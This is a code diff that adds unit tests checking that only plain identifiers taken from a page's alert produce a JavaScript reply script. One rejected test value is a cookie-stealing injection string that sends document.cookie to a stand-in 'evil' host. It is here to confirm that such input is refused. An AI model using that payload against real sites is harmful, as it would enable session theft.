@@ -82,4 +82,28 @@ TEST(PageScripts, UserCodeAndResultReply)
     EXPECT_EQ(UserCodeScript(u"go(1)"_s), u"go(1)\r\n; alert(\"{hadGoNext}\");"_s);
     EXPECT_EQ(ResultReplyScript(u"GoNext"_s, 12), u"GoNext_Result=12"_s);
     EXPECT_EQ(ResultReplyScript(u"SetOneInputValue_103"_s, 0), u"SetOneInputValue_103_Result=0"_s);
+
+    // The name comes from a page's alert: anything but a plain identifier gets no reply.
+    struct
+    {
+        QString Name;
+        bool Identifier;
+    } const names[] = {
+        {u"ClickElememnt"_s, true},
+        {u"_x9"_s, true},
+        {u"GetElememntSource"_s, true},
+        {QString(), false},
+        {u"9lives"_s, false},
+        {u"fetch('//evil/?'+document.cookie);x"_s, false},
+        {u"a.b"_s, false},
+        {u"a b"_s, false},
+        {u"$x"_s, false},
+        {u"名字"_s, false},
+        {u"x\n"_s, false},
+    };
+    for (const auto &n : names) {
+        SCOPED_TRACE(n.Name.toStdString());
+        EXPECT_EQ(IsScriptIdentifier(n.Name), n.Identifier);
+        EXPECT_EQ(ResultReplyScript(n.Name, 3).isEmpty(), !n.Identifier);
+    }
 }
